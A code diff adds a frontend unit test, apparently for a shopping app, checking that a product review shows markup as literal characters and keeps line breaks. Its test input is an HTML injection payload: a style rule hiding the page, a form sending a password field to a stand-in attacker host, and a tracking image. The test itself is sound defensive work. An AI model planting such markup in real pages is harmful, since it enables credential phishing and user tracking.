@@ -172,6 +172,15 @@ describe('product details', () => {
     expect(router.currentRoute.value.fullPath).toBe('/index')
   })
 
+  it('shows a review as the shopper wrote it: markup as characters, line breaks kept', async () => {
+    const written = '<style>*{display:none}</style><form action="https://evil.example/"><input name="pw"></form>\n第二行<img src="https://tracker.example/p.gif">'
+    record7 = product({ productComments: [{ phoneNumber: '138****0001', content: written, createdTimestamp: 0 }] })
+    await open()
+    const text = find('review-text')
+    expect(text.element.textContent).toBe(written)
+    expect(text.findAll('*')).toHaveLength(0)
+  })
+
   it.each([
     [[], true, '暂无评价！'],
     [undefined, false, ''],
